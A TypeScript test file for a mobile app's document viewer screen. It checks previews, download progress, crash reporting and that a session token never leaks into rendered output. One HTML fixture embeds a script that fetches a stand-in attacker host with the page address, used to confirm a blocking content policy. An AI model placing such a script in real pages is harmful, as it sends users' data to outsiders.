/*
 * Renders the document screen against a real bloc and a temporary on-disk store, with the network,
 * downloads, crash reports, analytics and URL opening replaced by recording or in-memory doubles.
 * A test saves a document into the box, mounts the screen, and lets the bloc settle so that the
 * document has been looked up. It then plays the phone's part by firing layout, load, message and
 * press events, or by reporting download progress. Results are read both from the rendered tree
 * and from what the doubles recorded. The setup before each test builds these parts anew, so
 * neither records nor saved documents pass from one test to the next.
 */
import { act, fireEvent, screen, waitFor } from '@testing-library/react-native';
import { mkdtemp, rm } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { join } from 'node:path';

import { Analytics } from '../analytics';
import { contentAsHtml } from '../content_as_html';
import { bridgeChannel } from '../controls/embedded_web_view/bridgeProtocol';
import {
  DocumentInfoEntity,
  DocumentInfoEntityAdapter,
  saveDocumentInto,
} from '../entity/DocumentInfoEntity';
import { Environment } from '../environment';
import { DocumentInfo, type DocumentInfoFields } from '../model/DocumentInfo';
import { RecordingAnalyticsService } from '../platform/analytics/RecordingAnalyticsService';
import { RecordingCrashReporting } from '../platform/crash_reporting/RecordingCrashReporting';
import { FixedDeviceInfo } from '../platform/device/DeviceInfo';
import {
  InMemoryDownloadManager,
  InMemoryDownloadStorage,
} from '../platform/downloads/InMemoryDownloads';
import { NamedPortRegistry } from '../platform/ports/NamedPortRegistry';
import { InMemoryPreviewFilesStandIn } from '../platform/previews/PreviewFiles';
import { RecordingUrlOpener } from '../platform/url_opener/RecordingUrlOpener';
import { DocumentPreviewLoader } from '../document_preview/DocumentPreviewLoader';
import { UrlOpener } from '../platform/url_opener/UrlOpener';
import { serviceRegistry } from '../service_registry';
import { DocumentBloc } from '../state/document/DocumentBloc';
import {
  ClearViewedDocument,
  Initialize,
  ViewDocument,
} from '../state/document/DocumentEvent';
import type { Box } from '../store/Box';
import type { RecordStore } from '../store/RecordStore';
import { openStore } from '../store/testSupport';
import { RecordingDocumentRepository } from '../testing/RecordingDocumentRepository';
import { renderScreen, TestLifecycle } from '../testing/screens';
import { signedIn } from '../testing/sessions';
import { ViewDocumentScreen } from './ViewDocumentScreen';

/**
 * Addresses under this base count as the backend's own. Those documents are fetched by the app
 * with the token, while any other host takes the route for documents elsewhere.
 */
const BASE = 'https://api.example.test/';
/**
 * A distinctive text, so that a search through the whole rendered tree for it finds a leak
 * wherever it happens.
 */
const TOKEN = 'tok-secret-1';
/**
 * The number 42 also names the boxes opened before each test. The two must stay equal, or the
 * screen would look for documents in other boxes than the tests fill.
 */
const session = signedIn(42, TOKEN);

let dir: string;
let store: RecordStore;
let documents: Box<DocumentInfoEntity>;
let bloc: DocumentBloc;
let manager: InMemoryDownloadManager;
let crash: RecordingCrashReporting;
let opener: RecordingUrlOpener;
let analytics: RecordingAnalyticsService;
/**
 * Type names of the events given to the bloc, in the order of the calls, including the Initialize
 * sent during setup.
 */
let events: string[];

beforeEach(async () => {
  dir = await mkdtemp(join(tmpdir(), 'ombrel-viewer-'));
  store = await openStore(dir, [new DocumentInfoEntityAdapter()]);
  documents = await store.openBox(DocumentInfoEntity.documentsBoxName(42));
  await store.openBox(DocumentInfoEntity.attachmentsBoxName(42));
  manager = new InMemoryDownloadManager();
  crash = new RecordingCrashReporting();
  bloc = new DocumentBloc({
    environment: Environment.create(),
    repository: new RecordingDocumentRepository(),
    boxes: store,
    crashReporting: crash,
    downloads: { manager, storage: new InMemoryDownloadStorage() },
    ports: new NamedPortRegistry(),
    errorBus: () => ({ add: () => undefined }),
    productionBaseUrl: BASE,
    // Month indexes start at 0, so this is 4 March 2021, 10:15 local time. The fixed clock keeps
    // results that depend on the time the same in each run.
    now: () => new Date(2021, 2, 4, 10, 15, 0, 0),
  });
  events = [];
  // The real method is bound before the spy replaces it. Calling bloc.add inside the mock instead
  // would call the mock again without end.
  const add = bloc.add.bind(bloc);
  jest.spyOn(bloc, 'add').mockImplementation((event) => {
    // The name is recorded before the event is passed on, so a test sees it as soon as add
    // returns, even if the handling is still going on.
    events.push(event.typeName);
    add(event);
  });
  opener = new RecordingUrlOpener(['http', 'https', 'itms-apps']);
  analytics = new RecordingAnalyticsService();
  // The opener and the analytics reach the code under test through the registry and not as props,
  // so they must be registered before a screen is mounted and are taken out again by the reset
  // after each test.
  serviceRegistry.register(UrlOpener, opener);
  serviceRegistry.register(
    Analytics,
    new Analytics(
      Environment.create(),
      analytics,
      new FixedDeviceInfo({
        androidId: 'a-1',
        model: 'Pixel',
        osVersion: '15',
      }),
      'android',
    ),
  );
  // Sent after the spy is in place, which is why Initialize is the first entry in the events list;
  // the last test counts on that.
  bloc.add(new Initialize());
  await bloc.settle();
});
// Takes things down in the reverse order of their use: the bloc works on the store's boxes, and
// the store keeps its files in the directory, so the directory is removed last.
afterEach(async () => {
  await bloc.close();
  await store.close();
  await serviceRegistry.reset();
  await rm(dir, { recursive: true, force: true });
});

/**
 * Builds a backend PDF document by default. The given fields are spread last and therefore win,
 * also when they are null: report({ title: null }) has no title, not the default one.
 */
const report = (fields: Partial<DocumentInfoFields> = {}) =>
  new DocumentInfo({
    id: 1,
    name: 'report.pdf',
    url: `${BASE}files/1/report.pdf`,
    title: 'Annual report',
    content: null,
    shortContent: null,
    richContent: null,
    date: new Date(2021, 2, 4, 10, 15),
    directory: 'Stammordner',
    ...fields,
  });

/** The backend's files as the preview fetches them, with every address asked for. */
class ScriptedFiles {
  /**
   * Full addresses with their query, in the order of the requests, so tests can check the token
   * and language as well as the number of fetches.
   */
  readonly asked: string[] = [];
  /**
   * Keyed by the address without its query. A test must register a file under that bare address,
   * or the request is answered with 404.
   */
  readonly files = new Map<
    string,
    { type: string; body: string | Uint8Array }
  >();
  /**
   * While true, each request gets a 404, even for a registered file.
   */
  failing = false;

  readonly loader = new DocumentPreviewLoader(async (url) => {
    this.asked.push(url);
    // Cuts the query off for the lookup: a request for
    // files/1/report.pdf?token=tok-secret-1&lang=de finds the entry that ends in
    // files/1/report.pdf.
    const file = this.files.get(url.split('?')[0]);
    const bytes =
      file === undefined
        ? new Uint8Array()
        : typeof file.body === 'string'
          ? new TextEncoder().encode(file.body)
          : file.body;
    // The status alone tells success from failure. In failing mode a registered file's bytes and
    // type are still in the answer, next to the 404.
    const status = this.failing || !file ? 404 : 200;
    // Only the members listed here exist, hence the cast through unknown. A loader that reads
    // another part of a Response, such as text(), needs it added here.
    return {
      ok: status === 200,
      status,
      headers: {
        // The comparison is exact, so the header has to be asked for in lower case; a real Headers
        // object would ignore letter case.
        get: (name: string) =>
          name === 'content-type' ? (file?.type ?? null) : null,
      },
      // The slice makes a copy whose buffer is exactly as long as the bytes, so the receiver gets
      // no spare memory behind them and cannot change the registered file.
      arrayBuffer: async () => bytes.slice().buffer,
    } as unknown as Response;
  });
}

let backendFiles: ScriptedFiles;
let kept: InMemoryPreviewFilesStandIn;
beforeEach(() => {
  backendFiles = new ScriptedFiles();
  kept = new InMemoryPreviewFilesStandIn();
});

const pdfBytes = new TextEncoder().encode('%PDF-1.4\n%\u00e2\n');

/**
 * Mounts the screen for a document that the test has already saved. The language is passed as a
 * function, so a test can change its answer while the screen stays mounted.
 */
async function mount(
  id = 1,
  options: { os?: string; language?: () => string } = {},
) {
  const lifecycle = new TestLifecycle();
  const closed: number[] = [];
  const view = await renderScreen(
    <ViewDocumentScreen
      session={session}
      documentId={id}
      onBack={() => closed.push(1)}
      documentBloc={bloc}
      crashReporting={crash}
      lifecycle={lifecycle}
      os={options.os ?? 'android'}
      deviceLanguage={options.language ?? (() => 'de')}
      previewServices={{ loader: backendFiles.loader, files: kept }}
    />,
  );
  // Waits for the bloc's work only. A preview fetch may still be running afterwards, which is why
  // many tests go on with waitFor or findByTestId.
  await act(() => bloc.settle());
  return { lifecycle, closed, view };
}

/** Everything the screen hands to its views, as one text. */
const rendered = () => {
  // JSON.stringify throws on circular references. Each object is therefore written once and left
  // out when met again, also where it is merely shared; its first appearance is enough for a text
  // search.
  const seen = new WeakSet<object>();
  return JSON.stringify(screen.toJSON(), (key, value: unknown) => {
    // React's own bookkeeping (element owners) is not what the views are given.
    if (key.startsWith('_') || typeof value === 'function') return undefined;
    if (value !== null && typeof value === 'object') {
      if (seen.has(value)) return undefined;
      seen.add(value);
    }
    return value;
  });
};

/**
 * Looks the view up anew at each call, because the preview can be replaced between two steps. It
 * throws when there is none, which makes waitFor try again.
 */
const preview = () => screen.getByTestId('document-preview');
/** A message from the bridge of `view`, signed with the secret it was given. */
const bridged = (
  view: ReturnType<typeof preview>,
  message: Record<string, unknown>,
) => {
  // Reads the secret out of the script that the view injects before its content loads. Without
  // such a script the match is null and the test stops here with an error.
  const secret = /var secret = "([0-9a-f]+)";/.exec(
    view.props.injectedJavaScriptBeforeContentLoaded,
  )![1];
  // The bridge message travels as one JSON string in nativeEvent.data, the form in which a web
  // view delivers onMessage.
  return {
    nativeEvent: {
      data: JSON.stringify({ channel: bridgeChannel, secret, ...message }),
    },
  };
};
const consoleMessage = (
  view: ReturnType<typeof preview>,
  level: string,
  message: string,
) => bridged(view, { type: 'console', level, message });

describe('the preview', () => {
  // Not under the backend's base, so the app must not fetch it or add the token. The space in the
  // name shows whether the address is encoded when it becomes part of another one.
  const external = 'https://cdn.test/a b.pdf';

  // The phones' own views: the tests run the iOS side of each platform file.
  test.each(['android', 'ios', 'web'])(
    'on %s a backend PDF is fetched by the app and drawn from the kept file; the token goes nowhere else',
    async (os) => {
      backendFiles.files.set(`${BASE}files/1/report.pdf`, {
        type: 'application/pdf',
        body: pdfBytes,
      });
      await saveDocumentInto(documents, report());
      await mount(1, { os });
      await waitFor(() =>
        expect(screen.getByTestId('document-preview-pdf')).toBeTruthy(),
      );
      // The whole list is compared, so a second fetch would fail the test as well as a wrong
      // query.
      expect(backendFiles.asked).toEqual([
        `${BASE}files/1/report.pdf?token=${TOKEN}&lang=de`,
      ]);
      // The kept file is named after the document's id, 1, and not after report.pdf.
      expect([...kept.kept.keys()]).toEqual(['memory://previews/1.pdf']);
      expect(kept.kept.get('memory://previews/1.pdf')?.mimeType).toBe(
        'application/pdf',
      );
      expect(rendered()).toContain('memory://previews/1.pdf');
      expect(rendered()).not.toContain(TOKEN);
      expect(rendered()).not.toContain('viewerng');
      // iOS reads the kept file and nothing beside the previews.
      const pdf = screen.getByTestId('document-preview-pdf');
      expect([pdf.props.source, pdf.props.allowingReadAccessToURL]).toEqual([
        { uri: 'memory://previews/1.pdf' },
        'memory://previews/',
      ]);
    },
  );

  test('a backend picture is drawn from the kept file, as wide as the screen and never cropped', async () => {
    backendFiles.files.set(`${BASE}files/1/plan.png`, {
      type: 'image/png',
      body: new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0, 0, 0, 0]),
    });
    await saveDocumentInto(
      documents,
      report({ name: 'plan.png', url: `${BASE}files/1/plan.png` }),
    );
    await mount(1, { os: 'web' });
    const picture = await screen.findByTestId('document-preview-picture');
    expect(picture.props.source).toEqual([
      expect.objectContaining({ uri: 'memory://previews/1.png' }),
    ]);
    // The height needs both events: the frame's layout gives the width to fill, and the picture's
    // load gives its own size.
    await fireEvent(
      screen.getByTestId('document-preview-picture-frame'),
      'layout',
      {
        nativeEvent: { layout: { width: 360, height: 600, x: 0, y: 0 } },
      },
    );
    await fireEvent(picture, 'load', {
      nativeEvent: {
        source: { width: 640, height: 420, url: 'memory://previews/1.png' },
      },
    });
    // The full width of 360 for a picture of 640 by 420 gives 360 × 420 / 640 = 236.25, shown as
    // 236. The frame's height of 600 plays no part in the result.
    await waitFor(() =>
      expect(
        screen.getByTestId('document-preview-area').props.style.height,
      ).toBe(236),
    );
    expect(rendered()).not.toContain(TOKEN);
  });

  test.each(['android', 'ios', 'web'])(
    'on %s an HTML document with a script is shown as markup behind the page policy, from its bytes',
    async (os) => {
      const page =
        '<html><head><script>fetch("https://evil.example/?u=" + location.href)</script></head><body><p>Hello staff</p></body></html>';
      backendFiles.files.set(`${BASE}files/1/note.html`, {
        type: 'text/html',
        body: page,
      });
      await saveDocumentInto(
        documents,
        report({ name: 'note.html', url: `${BASE}files/1/note.html` }),
      );
      await mount(1, { os });
      await waitFor(() =>
        expect(preview().props.source.html).toContain('Hello staff'),
      );
      const html: string = preview().props.source.html;
      // A policy written into the markup governs only what comes after it, so its position matters
      // as much as its presence. The first check also rules out -1, the index of a missing text.
      expect(html.indexOf("script-src 'none'")).toBeGreaterThan(0);
      expect(html.indexOf("script-src 'none'")).toBeLessThan(
        html.indexOf('<script>'),
      );
      expect(html).not.toContain(TOKEN);
      // The markup is handed to the view directly, so no file is kept for it.
      expect(kept.kept.size).toBe(0);
    },
  );

  test.each([
    ['ios', true],
    ['android', false],
    ['web', false],
  ])(
    'an office file on %s: drawn by the web view from the kept file only on iOS (%s), else offered to open',
    async (os, drawn) => {
      // The same file and type are served on each platform; only the os value decides whether it
      // is drawn.
      backendFiles.files.set(`${BASE}files/1/plan.docx`, {
        type: 'application/vnd.openxmlformats-officedocument.wordprocessingml.document',
        body: 'PK',
      });
      await saveDocumentInto(
        documents,
        report({ name: 'plan.docx', url: `${BASE}files/1/plan.docx` }),
      );
      await mount(1, { os });
      if (drawn) {
        await waitFor(() =>
          expect(preview().props.source).toEqual({
            uri: 'memory://previews/1.docx',
          }),
        );
        expect(preview().props.allowingReadAccessToURL).toBe(
          'memory://previews/',
        );
      } else {
        await screen.findByTestId('document-preview-failure');
        // Where the file is not drawn, it is not stored either.
        expect(kept.kept.size).toBe(0);
      }
    },
  );

  test('a backend text document shows its text escaped, as text', async () => {
    backendFiles.files.set(`${BASE}files/1/notes.txt`, {
      type: 'text/plain',
      body: 'a < b & <script>x</script>',
    });
    await saveDocumentInto(
      documents,
      report({ name: 'notes.txt', url: `${BASE}files/1/notes.txt` }),
    );
    await mount(1, { os: 'android' });
    await waitFor(() =>
      expect(preview().props.source.html).toContain(
        '<pre>a &lt; b &amp; &lt;script&gt;x&lt;/script&gt;</pre>',
      ),
    );
  });

  test('a backend file the phone cannot draw, or one that does not arrive, offers to open it in another app: a download', async () => {
    // The file does arrive, with status 200, but its type is not one the preview draws. The
    // failure notice therefore comes from the type and not from the transfer.
    backendFiles.files.set(`${BASE}files/1/report.pdf`, {
      type: 'application/zip',
      body: 'PK',
    });
    await saveDocumentInto(
      documents,
      report({ name: 'archive.zip', url: `${BASE}files/1/report.pdf` }),
    );
    await mount(1, { os: 'android' });
    const failure = await screen.findByTestId('document-preview-failure');
    await fireEvent.press(failure);
    await act(() => bloc.settle());
    // A press on the notice for a backend document starts a download, while the URL opener stays
    // unused. Only the start of the call is matched, because the path holds a time stamp.
    expect(manager.calls).toContainEqual(expect.stringMatching(/^enqueue\(/));
    expect(opener.opened).toEqual([]);
  });

  test('a backend file that does not arrive was asked of the backend alone and offers to open it elsewhere, without the token anywhere', async () => {
    // With failing set, the fetch ends in a 404, and the single entry in asked shows that no other
    // address was tried afterwards.
    backendFiles.failing = true;
    await saveDocumentInto(documents, report());
    await mount(1, { os: 'android' });
    await screen.findByTestId('document-preview-failure');
    expect(backendFiles.asked).toEqual([
      `${BASE}files/1/report.pdf?token=${TOKEN}&lang=de`,
    ]);
    expect(opener.opened).toEqual([]);
    expect(rendered()).not.toContain(TOKEN);
  });

  test('on Android a document elsewhere previews through the online viewer without token or language, and scrolls inside its frame', async () => {
    await saveDocumentInto(documents, report({ url: external }));
    await mount(1, { os: 'android' });
    // The document's address is encoded as one query value: the colon becomes %3A, each slash %2F
    // and the space %20.
    expect(preview().props.source.uri).toBe(
      'https://docs.google.com/viewerng/viewer?embedded=true&url=https%3A%2F%2Fcdn.test%2Fa%20b.pdf',
    );
    expect(preview().props.nestedScrollEnabled).toBe(true);
    expect(backendFiles.asked).toEqual([]);
  });

  test('on iOS a document elsewhere loads its address itself and grows to its height plus 20 after loading', async () => {
    await saveDocumentInto(documents, report({ url: external }));
    await mount(1, { os: 'ios' });
    expect(preview().props.source).toEqual({ uri: external });
    const area = () =>
      screen.getByTestId('document-preview-area').props.style.height;
    // The height used until the page has reported its own.
    expect(area()).toBe(600);
    await fireEvent(
      preview(),
      'onMessage',
      bridged(preview(), {
        type: 'height',
        height: 900,
      }),
    );
    // The reported 900 takes effect with the end of loading: 900 + 20 = 920.
    await fireEvent(preview(), 'onLoadingFinish', {
      nativeEvent: { url: external, loading: false },
    });
    await waitFor(() => expect(area()).toBe(920));
  });

  test('"Uncaught CustomError" switches a document elsewhere to a picture; console errors are reported at most three times, cut to origin and path', async () => {
    await saveDocumentInto(documents, report({ url: external }));
    await mount(1, { os: 'android' });
    await fireEvent(preview(), 'onLoadingFinish', {
      nativeEvent: {
        url: 'https://docs.google.com/viewerng/viewer?embedded=true&url=x',
        loading: false,
      },
    });
    await fireEvent(
      preview(),
      'onMessage',
      consoleMessage(preview(), 'warn', 'noise'),
    );
    // Five errors are sent but three reports are expected. Their addresses differ only in the
    // session number, which is cut off, so the three reports read the same.
    for (let i = 0; i < 5; i++)
      await fireEvent(
        preview(),
        'onMessage',
        consoleMessage(
          preview(),
          'error',
          `Script error at https://cdn.test/x.js?session=${i}`,
        ),
      );
    // Ordinary script errors, however many, leave the web view in place.
    expect(screen.queryByTestId('document-preview-image')).toBeNull();
    // The limit on reports must not stop the switch: this is the sixth error, beyond the three
    // that are reported, and it still brings up the picture.
    await fireEvent(
      preview(),
      'onMessage',
      consoleMessage(preview(), 'error', 'Uncaught CustomError: viewer failed'),
    );
    expect(screen.getByTestId('document-preview-image').props.source).toEqual([
      expect.objectContaining({ uri: external }),
    ]);
    const reports = crash.reports.filter((r) => r.kind === 'error');
    expect(
      reports.map((r) =>
        r.kind === 'error' ? [String(r.error), r.reason] : [],
      ),
    ).toEqual(
      [0, 1, 2].map(() => [
        'Error: Failed to open https://docs.google.com/viewerng/viewer',
        'Script error at https://cdn.test/x.js',
      ]),
    );
  });

  test('a picture of a document elsewhere that cannot be loaded offers to open it elsewhere', async () => {
    await saveDocumentInto(documents, report({ url: external }));
    await mount(1, { os: 'android' });
    await fireEvent(
      preview(),
      'onMessage',
      consoleMessage(preview(), 'error', 'Uncaught CustomError'),
    );
    // The picture is the second attempt after the web view, so when it fails too, only opening the
    // document elsewhere remains.
    await fireEvent(screen.getByTestId('document-preview-image'), 'error', {
      nativeEvent: { error: 'decode' },
    });
    const failure = screen.getByTestId('document-preview-failure');
    expect(failure).toHaveTextContent(
      'Viewing is not available. Try to refresh page or \nclick here to open in another application.',
    );
    await fireEvent.press(failure);
    // Unlike a backend document, this one goes to the URL opener with its plain address and is not
    // downloaded.
    await waitFor(() => expect(opener.opened).toEqual([external]));
    expect(opener.asked).toEqual([]);
  });
});

describe('the body', () => {
  test('headline, date, and rich content in a web view, even when it is empty', async () => {
    await saveDocumentInto(documents, report({ richContent: '' }));
    await mount();
    expect(screen.getByTestId('document-headline')).toHaveTextContent(
      'Annual report',
    );
    expect(screen.getByTestId('document-date')).toHaveTextContent(
      '04.03.2021 | 10:15',
    );
    expect(screen.getByTestId('document-rich-content').props.source).toEqual({
      html: contentAsHtml(''),
    });
    expect(screen.queryByTestId('document-content')).toBeNull();
  });

  test('content without rich content shows as HTML text, and the name stands in for a missing title', async () => {
    await saveDocumentInto(
      documents,
      report({ title: null, content: '<p>Hello <b>staff</b></p>', date: null }),
    );
    await mount();
    expect(screen.getByTestId('document-headline')).toHaveTextContent(
      'report.pdf',
    );
    expect(screen.getByTestId('document-content')).toBeTruthy();
    expect(screen.queryByTestId('document-rich-content')).toBeNull();
    expect(screen.queryByTestId('document-date')).toBeNull();
  });

  test('a document in neither cache says so instead of loading for ever', async () => {
    // Nothing was saved under 77, so the lookup ends without a document once the bloc has settled.
    await mount(77);
    expect(screen.getByText('This document is not available.')).toBeTruthy();
  });

  test('the viewer never shows the previous document: it is cleared on close', async () => {
    await saveDocumentInto(documents, report());
    await saveDocumentInto(documents, report({ id: 2, title: 'Second' }));
    const first = await mount(1);
    expect(screen.getByText('Annual report')).toBeTruthy();
    await first.view.unmount();
    await act(() => bloc.settle());
    expect(bloc.state.viewedDocument).toBeNull();
    expect(events.slice(-1)).toEqual(['ClearViewedDocument']);

    const shown: string[] = [];
    // Rendered here without mount, because mount waits for the bloc before it returns. The old
    // document could show only in the time before that.
    const second = await renderScreen(
      <ViewDocumentScreen
        session={session}
        documentId={2}
        onBack={() => undefined}
        documentBloc={bloc}
        crashReporting={crash}
        lifecycle={new TestLifecycle()}
        os="ios"
        deviceLanguage={() => 'de'}
      />,
    );
    // Runs before the bloc settles, so it catches the first document if its title is on the screen
    // in the very first rendering.
    shown.push(...screen.queryAllByText('Annual report').map(() => 'first'));
    await act(() => bloc.settle());
    expect(shown).toEqual([]);
    expect(screen.getByText('Second')).toBeTruthy();
    await second.unmount();
  });

  test('returning to the foreground asks for the document again and renews the preview for the new language', async () => {
    // Served as plain text despite the .pdf name, so the preview is a web view that preview() can
    // find.
    backendFiles.files.set(`${BASE}files/1/report.pdf`, {
      type: 'text/plain',
      body: 'text',
    });
    await saveDocumentInto(documents, report());
    let language = 'de';
    const { lifecycle } = await mount(1, {
      os: 'ios',
      language: () => language,
    });
    const before = await screen.findByTestId('document-preview');
    // Drops the events of setup and mounting, so the later check sees only what the return to the
    // foreground caused.
    events.length = 0;
    language = 'fr';
    await act(async () => lifecycle.change('resumed'));
    await act(() => bloc.settle());
    expect(events).toEqual(['ViewDocument']);
    // Another element is expected, not the old one with new content. The second entry in asked
    // then shows that the file was fetched again with lang=fr.
    await waitFor(() => expect(preview()).not.toBe(before));
    expect(backendFiles.asked).toEqual([
      `${BASE}files/1/report.pdf?token=${TOKEN}&lang=de`,
      `${BASE}files/1/report.pdf?token=${TOKEN}&lang=fr`,
    ]);
  });
});

describe('the download control', () => {
  test('goes from download to the percentage to open, then offers the store search when no app opens the file', async () => {
    await saveDocumentInto(documents, report());
    await mount(1, { os: 'android' });
    await fireEvent.press(screen.getByTestId('document-download'));
    await act(() => bloc.settle());
    expect(manager.calls).toContain(
      'enqueue(/documents/Download/2021-03-04T10:15:00.000_report.pdf)',
    );
    // Enqueued only: the download shows from the tap on.
    expect(screen.getByTestId('document-download-progress')).toHaveTextContent(
      '0%',
    );
    expect(screen.queryByTestId('document-download')).toBeNull();
    // Only one download was started, so the first key is its task id, which the later progress
    // reports need.
    const [taskId] = [...bloc.state.fetchedDocuments.keys()];

    // The second argument is the state of the task: with 2 the control shows the given percentage,
    // and with 3 below it turns into the open button.
    await act(async () => manager.report(taskId, 2, 42));
    await waitFor(() =>
      expect(
        screen.getByTestId('document-download-progress'),
      ).toHaveTextContent('42%'),
    );
    await act(async () => manager.report(taskId, 3, 100));
    await waitFor(() =>
      expect(screen.getByTestId('document-open-download')).toBeTruthy(),
    );

    // Makes the coming attempt to open the file fail, which leads to the question about searching
    // for an application.
    manager.opens = false;
    await fireEvent.press(screen.getByTestId('document-open-download'));
    await waitFor(() =>
      expect(screen.getByTestId('cannot-open-title')).toHaveTextContent(
        'Unable to open *.pdf file',
      ),
    );
    expect(manager.calls).toContain(`open(${taskId})`);
    expect(
      screen.getByText('Do you want to find application to open this file?'),
    ).toBeTruthy();
    await fireEvent.press(screen.getByTestId('cannot-open-accept'));
    await waitFor(() =>
      expect(opener.opened).toEqual([
        'https://play.google.com/store/search?q=.pdf&c=apps',
      ]),
    );
    // Exactly one event is expected, sent for the accepted search. The inner match lets the event
    // carry further parameters besides the extension.
    expect(analytics.events).toEqual([
      expect.objectContaining({
        name: 'searching_app',
        parameters: expect.objectContaining({ file_extension: '.pdf' }),
      }),
    ]);
  });

  test('once pressed, the control offers no second download while the first is enqueued', async () => {
    await saveDocumentInto(documents, report());
    await mount();
    await fireEvent.press(screen.getByTestId('document-download'));
    await act(() => bloc.settle());
    expect(screen.queryByTestId('document-download')).toBeNull();
    // One entry shows that the single press created a single task.
    expect(bloc.state.fetchedDocuments.size).toBe(1);
  });

  test('a failed download returns the control to the download button', async () => {
    await saveDocumentInto(documents, report());
    await mount();
    await fireEvent.press(screen.getByTestId('document-download'));
    await act(() => bloc.settle());
    const [taskId] = [...bloc.state.fetchedDocuments.keys()];
    await act(async () => manager.report(taskId, 2, 10));
    await waitFor(() =>
      expect(screen.getByTestId('document-download-progress')).toBeTruthy(),
    );
    // State 4 ends the task as failed, although 10 percent had arrived. The task is then also
    // removed from the download manager, and the button allows a new try.
    await act(async () => manager.report(taskId, 4, 10));
    await waitFor(() =>
      expect(screen.getByTestId('document-download')).toBeTruthy(),
    );
    expect(manager.calls).toContain(`remove(${taskId})`);
  });
});

test('the events of one viewer life: view on show, clear on close', async () => {
  await saveDocumentInto(documents, report());
  const { view } = await mount();
  await view.unmount();
  // The complete list is compared, so an extra or repeated event fails too. The spy records an
  // event when add is called, so the clearing on unmount shows without waiting for the bloc.
  expect(events).toEqual([
    new Initialize().typeName,
    new ViewDocument(session, 1).typeName,
    new ClearViewedDocument().typeName,
  ]);
});
